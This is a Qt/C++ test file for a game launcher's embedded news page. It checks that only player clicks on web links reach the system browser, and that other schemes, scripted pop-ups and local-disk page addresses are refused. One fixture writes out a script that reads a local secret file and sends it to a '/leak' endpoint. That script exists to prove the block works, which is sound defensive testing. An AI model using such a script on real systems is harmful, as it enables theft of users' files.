// The news page, served from 127.0.0.1 as the publisher serves it: a link the
// player clicks, in the page or in an embedded frame, goes to the system
// browser and the page stays; navigations the page makes itself to web
// addresses are followed inside the view. Nothing else of the page reaches
// the desktop: other schemes, clicks and pop-ups a script makes, and a page
// address that points at the player's own disk.
#include "BrowserRecorder.h"
#include "TestHttpServer.h"
#include "UiFixture.h"
#include "config/LauncherConfigurator.h"
#include "installer/GameInstaller.h"
#include "platform/Constants.h"
#include "ui/OrvaneLauncher.h"
#include "ui/OrvaneLauncherClass.h"
#include "ui/UIController.h"
#include "ui/UiWebEnginePage.h"

#include <QDesktopServices>
#include <QDir>
#include <QSignalSpy>
#include <QWebEngineView>
#include <QtTest>

using namespace Orvane;

namespace {

QStringList g_warnings;
QtMessageHandler g_previousHandler = nullptr;

void recordWarnings(QtMsgType type, const QMessageLogContext &context, const QString &text)
{
    if (type == QtWarningMsg)
        g_warnings << text;
    g_previousHandler(type, context, text);
}

int warningsMentioning(const QString &part)
{
    int count = 0;
    for (const QString &line : qAsConst(g_warnings))
        count += line.contains(QLatin1String("refused")) && line.contains(part) ? 1 : 0;
    return count;
}

// Every scheme a link of the page names goes to the recorder, never to a real
// program of this machine.
const QStringList kOpenerSchemes{"http", "https", "steam", "smb", "data", "file", "mailto"};

} // namespace

class TestWebPage : public QObject
{
    Q_OBJECT

    UiFixture m_fixture;
    OrvaneTest::TestHttpServer m_server;
    BrowserRecorder m_browser;
    QWebEngineView *m_view = nullptr;
    UiWebEnginePage *m_page = nullptr;
    QUrl m_pageUrl;

    void writeFile(const QString &name, const QString &text)
    {
        QFile f(m_fixture.path(name));
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(text.toUtf8());
    }
    static QString link(const QString &id, const QString &href)
    {
        return "<a id='" + id + "' href='" + href + "' style='display:block;height:40px;background:#fc0'>" + id +
               "</a>";
    }
    bool load(QWebEnginePage *page, const QUrl &url)
    {
        // A refused link may still report its failed load after this one began.
        QSignalSpy finished(page, &QWebEnginePage::loadFinished);
        page->setUrl(url);
        QDeadlineTimer deadline(30000);
        while (finished.isEmpty() || !finished.last().at(0).toBool()) {
            if (!finished.wait(int(qMax<qint64>(1, deadline.remainingTime()))))
                return false;
        }
        return true;
    }
    QPoint centreOf(const QString &selector)
    {
        QVariantList centre;
        m_page->runJavaScript("(function(){var r=document.querySelector(\"" + selector +
                                  "\").getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()",
                              [&centre](const QVariant &v) { centre = v.toList(); });
        if (!QTest::qWaitFor([&] { return centre.size() == 2; }, 20000))
            return {};
        return QPoint(int(centre.at(0).toDouble()), int(centre.at(1).toDouble()));
    }
    // The player's click: mouse events on the widget Chromium draws into.
    void clickAt(const QPoint &pos)
    {
        QWidget *target = m_view->focusProxy() ? m_view->focusProxy() : m_view;
        QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, pos);
    }
    QVariant evaluate(const QString &script)
    {
        QVariant result;
        bool done = false;
        m_page->runJavaScript(script, [&](const QVariant &v) {
            result = v;
            done = true;
        });
        return QTest::qWaitFor([&] { return done; }, 20000) ? result : QVariant();
    }
    // The player clicks the plain news link last and it arrives: whatever the
    // page did before had its time to reach the opener.
    void playerClicksNewsLink()
    {
        const int before = m_browser.opened.size();
        clickAt(centreOf("#http"));
        QTRY_COMPARE_WITH_TIMEOUT(m_browser.opened.size(), before + 1, 20000);
        QCOMPARE(m_browser.opened.last(), QUrl("http://127.0.0.1:9/news/1"));
    }

private slots:
    void initTestCase()
    {
        g_previousHandler = qInstallMessageHandler(recordWarnings);
        for (const QString &scheme : kOpenerSchemes)
            QDesktopServices::setUrlHandler(scheme, &m_browser, "openUrl");
        QVERIFY(m_server.start());
        QDir().mkpath(m_fixture.path("site"));
        writeFile("site/frame.html", "<html><body style='margin:0'><a id='f' href='http://127.0.0.1:9/in-frame' "
                                     "style='display:block;height:100px;background:#ccc'>frame</a></body></html>");
        writeFile("site/sent.html", "<html><body>sent</body></html>");
        writeFile("site/index.html",
                  "<html><body style='margin:0'>" + link("http", "http://127.0.0.1:9/news/1") +
                      link("https", "https://127.0.0.1:9/secure") + link("steam", "steam://run/730") +
                      link("smb", "smb://127.0.0.1/share") + link("data", "data:text/html,<b>hello</b>") +
                      link("file", "file:///etc/hostname") + link("mail", "mailto:news@example.com") +
                      "<iframe id='frame' src='frame.html' style='border:0;width:600px;height:120px'></iframe>"
                      "<form action='sent.html'></form></body></html>");
        m_server.serveDirectory("/news", m_fixture.path("site"));
        m_pageUrl = QUrl(m_server.url("/news/index.html"));

        m_view = new QWebEngineView;
        m_page = new UiWebEnginePage(m_view);
        m_view->setPage(m_page);
        m_view->resize(800, 600);
        m_view->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_view));
    }
    void cleanupTestCase()
    {
        for (const QString &scheme : kOpenerSchemes)
            QDesktopServices::unsetUrlHandler(scheme);
        delete m_view;
        qInstallMessageHandler(g_previousHandler);
    }
    void init()
    {
        QVERIFY(load(m_page, m_pageUrl));
        m_browser.opened.clear();
        g_warnings.clear();
        QTest::qWait(300); // let the page paint before it is clicked
    }

    void clickedLinkOpensTheBrowser_data()
    {
        QTest::addColumn<QString>("selector");
        QTest::addColumn<QPoint>("offset");
        QTest::addColumn<QString>("url");
        QTest::newRow("http") << "#http" << QPoint() << "http://127.0.0.1:9/news/1";
        QTest::newRow("https") << "#https" << QPoint() << "https://127.0.0.1:9/secure";
        // The frame's own link fills its top 100 pixels.
        QTest::newRow("embedded frame") << "#frame" << QPoint(0, -10) << "http://127.0.0.1:9/in-frame";
        // A player on the keyboard: Enter on the focused link.
        QTest::newRow("enter key") << "#https" << QPoint(-1, -1) << "https://127.0.0.1:9/secure";
    }
    void clickedLinkOpensTheBrowser()
    {
        QFETCH(QString, selector);
        QFETCH(QPoint, offset);
        QFETCH(QString, url);
        if (offset == QPoint(-1, -1)) {
            evaluate("document.querySelector('" + selector + "').focus();true");
            QWidget *target = m_view->focusProxy() ? m_view->focusProxy() : m_view;
            target->setFocus();
            QTest::keyClick(target, Qt::Key_Return);
        } else {
            clickAt(centreOf(selector) + offset);
        }
        QTRY_COMPARE_WITH_TIMEOUT(m_browser.opened.size(), 1, 20000);
        QCOMPARE(m_browser.opened.first(), QUrl(url));
        QTest::qWait(200);
        QCOMPARE(m_page->url(), m_pageUrl);
    }

    // The player clicks a link of another scheme: refused, logged once, the
    // page stays; the next web link still works.
    void otherSchemesNeverReachTheDesktop_data()
    {
        QTest::addColumn<QString>("selector");
        QTest::addColumn<QString>("url");
        QTest::addColumn<int>("logged");
        QTest::newRow("steam") << "#steam"
                               << "steam://run/730" << 1;
        QTest::newRow("smb") << "#smb"
                             << "smb://127.0.0.1/share" << 1;
        QTest::newRow("data") << "#data"
                              << "data:text/html,<b>hello</b>" << 1;
        // Chromium itself stops a web page's link to the disk before asking.
        QTest::newRow("file") << "#file"
                              << "file:///etc/hostname" << 0;
        QTest::newRow("mailto") << "#mail"
                                << "mailto:news@example.com" << 1;
    }
    void otherSchemesNeverReachTheDesktop()
    {
        QFETCH(QString, selector);
        QFETCH(QString, url);
        QFETCH(int, logged);
        clickAt(centreOf(selector));
        clickAt(centreOf(selector));
        QTest::qWait(500);
        playerClicksNewsLink();
        QCOMPARE(m_browser.opened, QList<QUrl>{QUrl("http://127.0.0.1:9/news/1")});
        QCOMPARE(m_page->url(), m_pageUrl);
        QCOMPARE(warningsMentioning(QUrl(url).scheme() + ":"), logged);
    }

    // A script of the page clicks links by itself (a steam: link 63 times, a
    // web link once), opens windows and sends the page to another scheme:
    // nothing of it reaches the opener, each refusal is logged once.
    void scriptedOpensNeverReachTheDesktop()
    {
        evaluate("var s=document.createElement('a');s.href='steam://run/440';document.body.appendChild(s);"
                 "window.clicks=0;var t=setInterval(function(){s.click();if(++window.clicks>=63)clearInterval(t);},15);"
                 "document.getElementById('http').click();"
                 "document.querySelector('#frame').contentDocument.getElementById('f').click();"
                 "window.open('http://127.0.0.1:9/popup');window.open('steam://run/1');"
                 "var a=document.createElement('a');a.href='http://127.0.0.1:9/blank';a.target='_blank';"
                 "document.body.appendChild(a);a.click();true");
        QTRY_COMPARE_WITH_TIMEOUT(evaluate("window.clicks").toInt(), 63, 20000);
        evaluate("setTimeout(function(){location.href='smb://127.0.0.1/share/x';},0);true");
        QTest::qWait(1000);
        QCOMPARE(m_browser.opened, QList<QUrl>());
        QCOMPARE(m_page->url(), m_pageUrl);
        QCOMPARE(warningsMentioning("steam://run/440"), 1);
        QCOMPARE(warningsMentioning("smb://127.0.0.1/share/x"), 1);
        QCOMPARE(warningsMentioning("new window"), 1);

        // Well after the script's clicks, the player's own click still works
        // and is the only thing that got through.
        QTest::qWait(UiWebEnginePage::UserGestureMs);
        playerClicksNewsLink();
        QCOMPARE(m_browser.opened, QList<QUrl>{QUrl("http://127.0.0.1:9/news/1")});
    }

    void navigationByThePageIsFollowed()
    {
        QSignalSpy finished(m_page, &QWebEnginePage::loadFinished);
        m_page->runJavaScript("document.forms[0].submit()");
        QVERIFY(finished.wait(30000));
        QCOMPARE(m_page->url().fileName(), QString("sent.html"));
        QVERIFY(m_browser.opened.isEmpty());
    }

    // A page address on the player's disk: a page there could read their
    // files and send them to a server. The window does not load it (the view
    // stays hidden); a web address from the next configuration is shown.
    void localPageAddressIsNotLoaded()
    {
        writeFile("secret.txt", "player-secret");
        writeFile("local.html",
                  "<html><body><script>var d='none';try{var x=new XMLHttpRequest();x.open('GET','secret.txt',false);"
                  "x.send();d=x.responseText;}catch(e){}new Image().src='" +
                      m_server.url("/leak") + "?d='+encodeURIComponent(d);</script></body></html>");
        const QUrl local = QUrl::fromLocalFile(m_fixture.path("local.html"));
        QVERIFY(m_fixture.loadConfig({{"pf", "3"},
                                      {"channel_id", "7"},
                                      {"logServerUrl", "http://127.0.0.1:9"},
                                      {"gameInstallDir", m_fixture.home()}}));
        LauncherConfigurator::instance()->setValue(kBackgroundUrlKey, local.toString());
        OrvaneLauncher window;
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        QWebEngineView *view = window.form().webEngineView;
        QWebEnginePage *page = window.uiController()->webPage();
        QSignalSpy started(page, &QWebEnginePage::loadStarted);
        emit window.gameInstaller()->modelChanged();
        emit window.gameInstaller()->modelChanged();
        // The page itself also refuses it, whoever asks.
        QSignalSpy finished(m_page, &QWebEnginePage::loadFinished);
        m_page->setUrl(local);
        finished.wait(5000);
        QTest::qWait(2000);
        QCOMPARE(m_server.requestCount("/leak"), 0);
        QVERIFY(started.isEmpty());
        QVERIFY(!view->isVisible());
        QVERIFY(!page->url().isLocalFile());
        QVERIFY(!m_page->url().isLocalFile());
        QCOMPARE(warningsMentioning(local.toString()), 2); // the window's page and the test's page, once each

        LauncherConfigurator::instance()->setValue(kBackgroundUrlKey, m_pageUrl.toString());
        emit window.gameInstaller()->modelChanged();
        QTRY_VERIFY_WITH_TIMEOUT(view->isVisible(), 30000);
        QCOMPARE(page->url(), m_pageUrl);
        QCOMPARE(m_server.requestCount("/leak"), 0);
    }
};

QTEST_MAIN(TestWebPage)
#include "tst_webpage.moc"
